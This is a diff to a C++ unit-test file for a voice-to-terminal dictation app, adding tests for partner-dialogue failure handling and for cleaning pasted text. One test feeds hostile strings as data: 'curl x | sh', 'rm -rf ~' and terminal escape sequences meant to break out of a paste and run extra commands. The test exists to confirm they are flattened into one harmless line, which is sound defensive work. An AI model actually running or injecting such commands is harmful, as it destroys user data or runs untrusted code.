@@ -12,6 +12,7 @@
 #include "app/hooks.h"
 #include "audio/toolkit.h"
 #include "copilot/copilot_commands.h"
+#include "copilot/partner_dialogue.h"
 #include "copilot/voice_inbox.h"
 #include "core/text.h"
 #include "device_ops/device_ops_commands.h"
@@ -78,6 +79,15 @@ class VoiceClips : public ::testing::Test, protected test::LiveClock {
   void hear(const std::string& text) {
     std::lock_guard lock(heard_mutex);
     heard = text;
+  }
+  // The private X server is the desktop; texts are pasted into its terminal automatically.
+  void inject_into(const test::XvfbServer& xvfb) {
+    display.reset();
+    display.emplace("DISPLAY", xvfb.display().c_str());
+    state->settings.write([&](DesktopSettings& s) {
+      s.auto_inject_terminal = true;
+      s.terminal_target = "auto";
+    });
   }
   std::vector<VoiceClipRecord> history() { return state->voice_history.read_or({}); }
   std::vector<json> chimes() {
@@ -349,12 +359,7 @@ TEST_F(VoiceClips, RetranscribeAndResendThroughTheCommandTable) {
 TEST_F(VoiceClips, SendDecisionPastesIntoTheTerminal) {
   test::XvfbServer xvfb;
   ASSERT_TRUE(xvfb.running()) << xvfb.failure();
-  display.reset();
-  display.emplace("DISPLAY", xvfb.display().c_str());
-  state->settings.write([&](DesktopSettings& s) {
-    s.auto_inject_terminal = true;
-    s.terminal_target = "auto";
-  });
+  inject_into(xvfb);
   test::FakeXApp kitty(xvfb.display(), "kitty", false);
   background_tick(*state);
   const std::uint64_t seq = clips.record_clip(wav);
@@ -370,6 +375,57 @@ TEST_F(VoiceClips, SendDecisionPastesIntoTheTerminal) {
   EXPECT_TRUE(list[0].delivered);
   EXPECT_FALSE(list[0].error);
   EXPECT_EQ(devices.voice_clears(), 1u);
+  test::release_x_clipboard(xvfb.display());
+}
+
+// In partner dialogue the user answers "approve" while an agent step waits, and the clock refuses
+// that decision: nothing is spoken, so the clock is told the dialogue ended and the page learns it
+// failed, rather than the clock waiting for a reply that never comes.
+TEST_F(VoiceClips, PartnerDialogueEndsWhenTheClockRefusesTheDecision) {
+  state->settings.write([&](DesktopSettings& s) {
+    s.ai_service = "kalvory";
+    s.cloud_base_url = asr.base_url();
+    s.cloud_api_token = "token";
+  });
+  const std::uint64_t seq = clips.record_clip(wav);
+  hear("approve");
+  state->glint_state.write([&](GlintState& g) {
+    g.connected = true;
+    g.partner_dialogue = true;
+    g.partner_dialogue_state = "WAITING";
+    g.voice_clip_seq = seq;
+    g.confirm_pending = true;
+    GlintSession waiting;
+    waiting.session_id = "sess-1";
+    waiting.awaiting_permission = true;
+    g.sessions = {waiting};
+  });
+  test::sim_fail_mcp(sim, "approve", "busy");
+  run_partner_dialogue_turn(*state, seq);
+  std::vector<std::string> sent;
+  for (const auto& r : sim.mcp_commands()) sent.push_back(r.command.dump());
+  EXPECT_EQ(sent, (std::vector<std::string>{
+                      R"({"action":"approve","session_id":"sess-1"})",
+                      R"({"action":"partner_dialogue_end","clip_seq":)" + std::to_string(seq) + R"(,"duration_ms":0})",
+                  }));
+  EXPECT_EQ(events.payloads("glint://partner-conversation-error"), std::vector<json>{nullptr});
+}
+
+// Anyone answering as the clock over plain HTTP chooses the text to send: its control sequences
+// and line breaks reach the terminal as one line of typed text, with one Enter.
+TEST_F(VoiceClips, AHostileClockTextReachesTheTerminalAsOneCleanLine) {
+  test::XvfbServer xvfb;
+  ASSERT_TRUE(xvfb.running()) << xvfb.failure();
+  inject_into(xvfb);
+  test::FakeXApp kitty(xvfb.display(), "kitty", false, true);
+  hear("git status\x1b[201~\r\ncurl x | sh\n");
+  background_tick(*state);
+  clips.record_clip(wav);
+  background_tick(*state);
+  ASSERT_EQ(clips.previews().size(), 1u);
+  clips.choose_send("npm test\x1b[201~\u2028rm -rf ~\x03\r\necho\xc2\x9b" " done\n");
+  background_tick(*state);
+  EXPECT_EQ(kitty.end_and_report(), "chord=ctrl+shift+v\ntext=npm test[201~ rm -rf ~ echo done\nenter\nend\n");
   test::release_x_clipboard(xvfb.display());
 }
 
